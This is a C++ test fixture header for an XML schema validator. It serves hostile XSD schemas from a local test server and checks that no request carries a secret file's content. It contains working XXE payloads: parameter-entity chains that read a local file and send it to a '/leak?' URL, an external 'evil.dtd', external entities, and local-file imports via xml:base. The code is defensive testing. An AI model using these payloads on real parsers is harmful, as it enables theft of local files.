#pragma once
#include <string>
#include <vector>

#include "HttpFixtureServer.h"

// Schemas that try to read a local file and send it away, served by a
// fixture server: whatever an engine does with them, no request may carry
// the file's content, no request may go to the addresses they name for
// their DTDs and entities, and no message may show the file's content.
namespace zv::test {

inline const std::string kSecretPath = std::string(ZV_TEST_DATA) + "/schemastore/secret.txt";
inline const std::string kSecretContent = "TAJNE-DANE-7781";

struct HostileCase {
    const char* name;
    std::string schemaPath;  // on the server; its target namespace is "urn:a"
};

inline std::string SchemaText(const std::string& doctype, const std::string& body, const std::string& ns = "urn:a") {
    return "<?xml version=\"1.0\"?>\n" + doctype + "<xs:schema xmlns:xs=\"http://www.w3.org/2001/XMLSchema\" targetNamespace=\"" + ns +
           "\" elementFormDefault=\"qualified\">" + body +
           "<xs:element name=\"Deklaracja\" type=\"xs:string\"/></xs:schema>";
}

// Puts the hostile schemas on `server` and returns them.
inline std::vector<HostileCase> ServeHostileSchemas(HttpFixtureServer& server) {
    const std::string leak = server.Url("/leak?");
    const std::string stealing = "<!ENTITY % plik SYSTEM \"file://" + kSecretPath + "\">\n"
                                 "<!ENTITY % zbuduj \"<!ENTITY &#x25; wyslij SYSTEM '" + leak + "%plik;'>\">\n"
                                 "%zbuduj;\n%wyslij;\n";
    server.Serve("/evil.dtd", 200, stealing);
    server.Serve("/pe-internal.xsd", 200, SchemaText("<!DOCTYPE xs:schema [\n" + stealing + "]>\n", "", "urn:b"));
    server.Serve("/pe-external.xsd", 200,
                 SchemaText("<!DOCTYPE xs:schema SYSTEM \"" + server.Url("/evil.dtd") + "\">\n", "", "urn:b"));
    auto importing = [](const std::string& location, const std::string& ns = "urn:b") {
        return "<xs:import namespace=\"" + ns + "\" schemaLocation=\"" + location + "\"/>";
    };
    server.Serve("/imports-pe-internal.xsd", 200, SchemaText("", importing("/pe-internal.xsd")));
    server.Serve("/imports-pe-external.xsd", 200, SchemaText("", importing("pe-external.xsd")));
    server.Serve("/pe-in-main.xsd", 200, SchemaText("<!DOCTYPE xs:schema [\n" + stealing + "]>\n", ""));
    const std::string entity = "<!DOCTYPE xs:schema [<!ENTITY tajne SYSTEM \"file://" + kSecretPath + "\">]>\n";
    const std::string usingEntity = "<xs:annotation><xs:documentation>&tajne;</xs:documentation></xs:annotation>";
    server.Serve("/general-entity.xsd", 200, SchemaText(entity, usingEntity));
    server.Serve("/general-entity-b.xsd", 200, SchemaText(entity, usingEntity, "urn:b"));
    server.Serve("/imports-general-entity.xsd", 200, SchemaText("", importing("/general-entity-b.xsd")));
    // A web schema pulling a local schema file, directly or through xml:base.
    const std::string localTypes = std::string(ZV_TEST_DATA) + "/xsd/typy.xsd";
    server.Serve("/imports-local-file.xsd", 200,
                 SchemaText("", importing("file://" + localTypes, "http://zv.example/typy/2026/")));
    server.Serve("/imports-by-xml-base.xsd", 200,
                 SchemaText("", "<xs:import xml:base=\"file://" + std::string(ZV_TEST_DATA) +
                                    "/xsd/\" namespace=\"http://zv.example/typy/2026/\" schemaLocation=\"typy.xsd\"/>"));
    return {
        {"parameter entities in an imported schema's internal subset", "/imports-pe-internal.xsd"},
        {"parameter entities in an imported schema's external DTD", "/imports-pe-external.xsd"},
        {"parameter entities in the schema itself", "/pe-in-main.xsd"},
        {"an external general entity naming a local file", "/general-entity.xsd"},
        {"an external general entity in an imported schema", "/imports-general-entity.xsd"},
        {"a web schema importing a local file", "/imports-local-file.xsd"},
        {"a web schema importing a local file through xml:base", "/imports-by-xml-base.xsd"},
    };
}

// The requests a hostile schema may cause: schemas only, never a DTD, never the leak.
inline bool OnlySchemasRequested(const HttpFixtureServer& server) {
    for (const std::string& path : server.Requests()) {
        if (path.size() < 4 || path.compare(path.size() - 4, 4, ".xsd") != 0) return false;
    }
    for (const std::string& head : server.RequestHeads()) {
        if (head.find(kSecretContent) != std::string::npos) return false;
    }
    return true;
}

}  // namespace zv::test
